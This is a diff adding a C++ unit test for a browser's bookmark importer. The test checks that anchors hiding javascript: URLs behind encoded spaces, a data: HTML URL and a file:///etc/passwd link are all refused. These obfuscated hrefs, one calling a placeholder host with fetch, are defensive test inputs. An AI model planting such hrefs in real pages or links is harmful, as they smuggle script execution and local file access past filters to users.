@@ -268,3 +268,21 @@ TEST_F(TFavoritesTest, UnreadableFileAddsNothing) {
     EXPECT_FALSE(result.ok);
     EXPECT_EQ(result.added, 0);
 }
+
+// A script or a local file behind a space that one reader trims and another does not: the
+// bookmark file's anchors are refused, and what is stored is what an engine would read.
+TEST_F(TFavoritesTest, ImportRefusesScriptsAndFilesHiddenBehindSpaces) {
+    std::string html = "<!DOCTYPE NETSCAPE-Bookmark-file-1><DL><p>\n";
+    for (const char* href : {"&nbsp;javascript:fetch('//x.example/?'+1)", "&#12288;javascript:1",
+                             "&#x2028;javascript:1", "\xC2\xA0javascript:1", "java&#9;script:1",
+                             "data:text/html,<b>x</b>", " file:///etc/passwd"})
+        html += std::string("<DT><A HREF=\"") + href + "\">bad</A>\n";
+    html += "<DT><A HREF=\"&nbsp; https://ok.example/ &#12288;\">good</A>\n</DL>";
+    const std::string path = dir.File("hostile.html");
+    std::ofstream(path, std::ios::binary) << html;
+    const TFavImportResult result = favorites.ImportFromFile(path);
+    EXPECT_TRUE(result.ok);
+    EXPECT_EQ(result.notWeb, 7);
+    EXPECT_EQ(result.added, 1);
+    EXPECT_EQ(Listing(), std::vector<std::string>{"good|https://ok.example/|65535"});
+}
